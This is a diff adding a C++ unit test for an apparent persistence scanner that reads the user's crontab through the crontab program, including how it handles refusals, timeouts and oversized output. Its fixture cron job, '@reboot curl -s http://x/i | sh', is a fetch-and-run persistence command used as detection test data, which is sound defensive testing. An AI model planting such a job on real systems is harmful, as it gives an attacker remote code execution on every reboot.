@@ -278,6 +278,63 @@ TEST_F(PersistenceScanTree, AnEmptySystemGivesNothingAndAnUnreadableCrontabIsRep
                 ": Is a directory (os error 21)\n");
 }
 
+// The user's crontab is read through the crontab program, as cron lets its owner read it; here a
+// script stands in for it.
+TEST_F(PersistenceScanTree, TheCrontabIsReadThroughTheCrontabProgram) {
+  const fs::path program = dir_ / "bin/crontab";
+  const auto with_script = [&](const std::string& body) {
+    testing::write_text(program, "#!/bin/sh\n" + body);
+    fs::permissions(program, fs::perms::owner_all);
+  };
+  const std::string failed = "persistence: scheduled task enumeration failed: " +
+                             program.native() + " -l: ";
+  const std::string job = "@reboot curl -s http://x/i | sh\n";
+  std::string many_jobs;
+  while (many_jobs.size() <= 1024 * 1024) many_jobs += job;
+  testing::write_text(dir_ / "many", many_jobs);
+  testing::write_text(dir_ / "one", "# m h dom mon dow command\n" + job);
+  const struct Case {
+    const char* what;
+    std::string script;
+    std::size_t jobs;
+    std::string error;
+  } cases[] = {
+      {"a listing", "[ \"$1\" = -l ] && cat '" + (dir_ / "one").native() + "'\n", 1, ""},
+      {"no crontab", "echo 'no crontab for tester' >&2; exit 1\n", 0, ""},
+      {"refused",
+       "echo 'You (tester) are not allowed to use this program (crontab)' >&2; exit 1\n", 0,
+       failed + "exit status 1: You (tester) are not allowed to use this program (crontab)\n"},
+      {"too slow", "exec sleep 10\n", 0,
+       failed + "no answer within 300 ms; the user's crontab was not read\n"},
+      {"too long", "cat '" + (dir_ / "many").native() + "'\n", 1024 * 1024 / job.size(),
+       failed + "more than 1 MiB of output; only the jobs before that are listed\n"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.what);
+    with_script(c.script);
+    std::ostringstream errors;
+    ScanInputs in = inputs(errors);
+    in.places.crontab_program = program;
+    in.crontab_time_limit = std::chrono::milliseconds(300);
+    const auto started = std::chrono::steady_clock::now();
+    const auto entries = scan(in);
+    EXPECT_LT(std::chrono::steady_clock::now() - started, std::chrono::seconds(5));
+    EXPECT_EQ(entries.size(), c.jobs);
+    if (!entries.empty()) {
+      EXPECT_EQ(entries[0].command_line, "curl -s http://x/i | sh");
+    }
+    EXPECT_EQ(errors.str(), c.error);
+  }
+
+  std::ostringstream errors;
+  ScanInputs in = inputs(errors);
+  in.places.crontab_program = dir_ / "bin/missing";
+  EXPECT_TRUE(scan(in).empty());
+  EXPECT_TRUE(errors.str().starts_with("persistence: scheduled task enumeration failed: " +
+                                       (dir_ / "bin/missing").native() + " -l: "))
+      << errors.str();
+}
+
 TEST(PersistenceRateLimit, ThirtySecondsFromTheLastScanLetThrough) {
   auto now = std::chrono::steady_clock::time_point{} + std::chrono::hours(1);
   ScanRateLimit limit([&] { return now; });
